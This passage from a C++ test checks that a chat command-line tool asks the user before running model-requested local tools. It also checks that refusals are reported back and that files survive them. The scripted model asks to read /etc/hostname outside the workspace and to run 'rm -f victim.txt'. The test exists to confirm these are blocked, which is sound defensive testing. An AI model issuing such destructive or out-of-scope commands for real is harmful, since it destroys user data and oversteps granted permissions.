    {"name":"read_file","id":"b","args":{"path":"/etc/hostname"}}]})");
  e.script->Add(R"({"response":"first done","is_safe":true})");
  e.script->Add(R"({"response":"","requires_local_execution":true,"client_tool_calls":[
    {"name":"run_command","id":"c","args":{"command":"rm -f victim.txt"}}]})");
  e.script->Add(R"({"response":"second done","is_safe":true})");
  vux::base::RunOptions o = e.box.Options({"characters", "chat", "c1", "--history", "h.json"});
  std::vector<std::string> env = o.env;
  // The terminal helper takes one environment list, so the variables kept apart in env_set are
  // added to it.
  for (const auto& kv : o.env_set) env.push_back(kv);
  // Each pair is a text to wait for and the line then typed, so the order has to follow the
  // conversation exactly. "> " is the prompt for a new message, and the empty line at the end
  // closes the chat.
  vux::testsupport::PtyResult r = vux::testsupport::RunWithTerminalInput(
      o.argv, env, e.box.Home(),
      {{"exit\n> ", "make a file\n"},
       {"[vux] Execute local skill 'run_command' (args: map[command:touch ran.txt])? [y/N]: ", "y\n"},
       {"[vux] WARNING: 'read_file' targets /etc/hostname, which is OUTSIDE the current workspace. Allow this "
        "access? [y/N]: ",
        "n\n"},
       {"\n> ", "clean up\n"},
       {"[vux] WARNING: Destructive command detected! Execute run_command (args: map[command:rm -f victim.txt])? "
        "[y/N]: ",
        "no\n"},
       {"\n> ", "\n"}},
      std::chrono::seconds(30));
  ASSERT_FALSE(r.timed_out) << r.err;
  ASSERT_EQ(r.exit_code, 0) << r.err;
  // The replies that just ask for local calls have an empty text and print nothing, not even a
  // blank line.
  EXPECT_EQ(r.out, "first done\nsecond done\n");
  EXPECT_TRUE(vux::base::Exists(e.Path("ran.txt")));
  EXPECT_EQ(vux::base::ReadFile(e.Path("victim.txt")), "keep");

  std::vector<Doc> reqs = e.Requests();
  // Two user lines, each with a first request and a follow-up that carries the results.
  ASSERT_EQ(reqs.size(), 4u);
  Doc answer1 = reqs[1]["chat_history"][2]["parts"];
  EXPECT_EQ(answer1[0]["functionResponse"]["id"], "a");
  EXPECT_NE(answer1[0]["functionResponse"]["response"], J(R"({"error":"User denied execution"})"));
  EXPECT_EQ(answer1[1]["functionResponse"]["response"], J(R"({"error":"User denied execution"})"));
  // The second line goes out with the whole first exchange before it.
  EXPECT_EQ(reqs[2]["message"], "clean up");
  ASSERT_EQ(reqs[2]["chat_history"].size(), 4u);
  EXPECT_EQ(reqs[2]["chat_history"][3], J(R"({"role":"model","parts":[{"text":"first done"}]})"));
  // Index 6 comes after the four messages of the first exchange, the second user line at 4 and the
  // model's turn at 5.
  EXPECT_EQ(reqs[3]["chat_history"][6]["parts"][0]["functionResponse"]["response"],
            J(R"({"error":"User denied execution"})"));
  Doc saved = J(vux::base::ReadFile(e.Path("h.json")));
  // Each exchange leaves four messages: the user's line, the model's calls, their answers and the
  // final text. Two exchanges make eight, saved in one file.
  EXPECT_EQ(saved.size(), 8u);
}

}  // namespace
}  // namespace characterscli
